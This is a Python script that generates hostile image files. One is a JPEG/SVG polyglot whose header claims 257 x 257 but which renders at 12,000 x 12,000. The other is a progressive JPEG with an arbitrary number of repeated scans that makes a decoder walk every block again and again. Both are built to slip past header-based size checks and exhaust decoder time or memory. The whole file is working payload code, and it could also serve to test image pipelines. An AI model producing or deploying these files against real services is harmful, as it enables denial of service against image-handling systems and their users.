#!/usr/bin/env python3
"""Pictures that pass a check of their header and still cost the decoder:

    hostile_picture.py polyglot PATH      a JPEG header claiming 257 x 257,
                                          followed by an SVG of 12,000 x 12,000
                                          (about 500 bytes);
    hostile_picture.py scans PATH COUNT   a progressive JPEG of 4096 x 4096
                                          grey pixels with COUNT scans, each
                                          visiting every block again."""
import struct
import sys


def segment(marker, payload):
    return b"\xff" + bytes([marker]) + struct.pack(">H", len(payload) + 2) + payload


def frame(sof, width, height):
    # 8 bits, one grey component, sampling 1x1, quantisation table 0.
    return segment(sof, struct.pack(">BHHB", 8, height, width, 1) + b"\x01\x11\x00")


def polyglot():
    # No zero byte before the SVG, or a sniffer reading text would stop
    # there: 257 x 257, table 1, and a frame segment 267 bytes long whose
    # rest is the SVG's first part.
    svg = (b'<svg xmlns="http://www.w3.org/2000/svg" width="12000" height="12000">'
           b'<rect width="12000" height="12000" fill="#c00"/>'
           b'<circle cx="6000" cy="6000" r="5000" fill="#0c0"/></svg>\n')
    data = b"\xff\xd8\xff\xc0\x01\x0b\x08\x01\x01\x01\x01\x01\x01\x11\x01" + svg
    return data + b" " * max(0, 506 - len(data))


class Bits:
    def __init__(self):
        self.out = bytearray()
        self.acc = 0
        self.n = 0

    def put(self, value, length):
        for i in range(length - 1, -1, -1):
            self.acc = (self.acc << 1) | ((value >> i) & 1)
            self.n += 1
            if self.n == 8:
                self.out.append(self.acc)
                if self.acc == 0xFF:
                    self.out.append(0)  # byte stuffing
                self.acc = self.n = 0

    def bytes(self):
        if self.n:
            self.put((1 << (8 - self.n)) - 1, 8 - self.n)  # pad with ones
        return bytes(self.out)


def one_symbol_table(table_class, symbol):
    # A Huffman table holding one code of length 1 for the symbol.
    counts = bytes([1] + [0] * 15)
    return segment(0xC4, bytes([table_class << 4]) + counts + bytes([symbol]))


def scans(count):
    width = height = 4096
    blocks = (width // 8) * (height // 8)
    data = bytearray(b"\xff\xd8")
    data += segment(0xDB, b"\x00" + bytes([1] * 64))
    data += frame(0xC2, width, height)
    data += one_symbol_table(0, 0x00)  # DC: difference category 0
    data += one_symbol_table(1, 0xE0)  # AC: a run of end-of-bands, 14 more bits
    # The first scan: every block's DC coefficient, all zero.
    data += segment(0xDA, b"\x01\x01\x00\x00\x00\x00")
    bits = Bits()
    for _ in range(blocks):
        bits.put(0, 1)
    data += bits.bytes()
    # Then the same AC band again and again, each scan one run of empty
    # blocks after another: cheap to store, a pass over every block to read.
    bits = Bits()
    for _ in range(blocks // (1 << 14)):  # runs of 16,384 blocks: no extra bits set
        bits.put(0, 1)
        bits.put(0, 14)
    ac = segment(0xDA, b"\x01\x01\x00\x01\x3f\x00") + bits.bytes()
    for _ in range(count):
        data += ac
    data += b"\xff\xd9"
    return bytes(data)


if __name__ == "__main__":
    kind, path = sys.argv[1], sys.argv[2]
    content = polyglot() if kind == "polyglot" else scans(int(sys.argv[3]))
    with open(path, "wb") as f:
        f.write(content)
